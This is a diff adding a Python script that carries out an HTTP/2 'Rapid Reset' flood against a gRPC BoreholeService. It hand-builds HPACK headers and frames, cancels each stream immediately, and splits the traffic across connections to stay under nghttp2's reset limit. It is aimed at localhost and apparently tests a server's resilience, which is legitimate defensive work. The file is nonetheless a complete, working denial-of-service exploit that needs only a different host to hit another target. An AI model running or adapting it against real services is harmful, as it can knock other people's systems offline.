@@ -1,0 +1,73 @@
+"""Sends complete ListBoreholes requests over TLS, each reset (RST_STREAM CANCEL) right after its
+last frame, in batches: CALLS on each of CONNECTIONS connections, one connection after another
+(nghttp2 ends a connection that resets 1,000 streams in a burst). Usage: rapid_reset.py PORT
+CONNECTIONS CALLS. Prints the number of calls sent once the server has read them all."""
+
+import socket
+import ssl
+import struct
+import sys
+
+
+def frame(kind, flags, stream, payload):
+    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload
+
+
+def literal(name, value):
+    # HPACK literal header field without indexing, new name, no Huffman coding.
+    n, v = name.encode(), value.encode()
+    return b"\x00" + bytes([len(n)]) + n + bytes([len(v)]) + v
+
+
+def read_until_ping_ack(s):
+    """The server answers the PING once it has read every frame before it."""
+    s.settimeout(20)
+    pending = b""
+    while True:
+        data = s.recv(65536)
+        if not data:
+            raise SystemExit("the server closed the connection")
+        pending += data
+        while len(pending) >= 9:
+            length = int.from_bytes(pending[:3], "big")
+            if len(pending) < 9 + length:
+                break
+            kind, flags = pending[3], pending[4]
+            if kind == 7:
+                raise SystemExit("GOAWAY " + pending[9:9 + length].hex())
+            pending = pending[9 + length:]
+            if kind == 6 and flags & 1:
+                return
+
+
+def attack(context, port, calls):
+    s = context.wrap_socket(socket.create_connection(("127.0.0.1", port)))
+    block = (literal(":method", "POST") + literal(":scheme", "https") + literal(":authority", "localhost") +
+             literal(":path", "/tvk_borehole.BoreholeService/ListBoreholes") +
+             literal("content-type", "application/grpc") + literal("te", "trailers"))
+    message = b"\x0a\x01" + b"1"
+    body = b"\x00" + struct.pack(">I", len(message)) + message
+    # The server's SETTINGS are acknowledged at once, so that nothing it sends waits for them.
+    out = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + frame(4, 0, 0, b"") + frame(4, 1, 0, b"")
+    sid = 1
+    for _ in range(calls):
+        out += frame(1, 4, sid, block) + frame(0, 1, sid, body) + frame(3, 0, sid, struct.pack(">I", 8))
+        sid += 2
+    s.sendall(out + frame(6, 0, 0, b"12345678"))
+    read_until_ping_ack(s)
+    s.close()
+
+
+def main():
+    port, connections, calls = int(sys.argv[1]), int(sys.argv[2]), int(sys.argv[3])
+    context = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
+    context.check_hostname = False
+    context.verify_mode = ssl.CERT_NONE
+    context.set_alpn_protocols(["h2"])
+    for _ in range(connections):
+        attack(context, port, calls)
+    print(connections * calls)
+
+
+if __name__ == "__main__":
+    main()
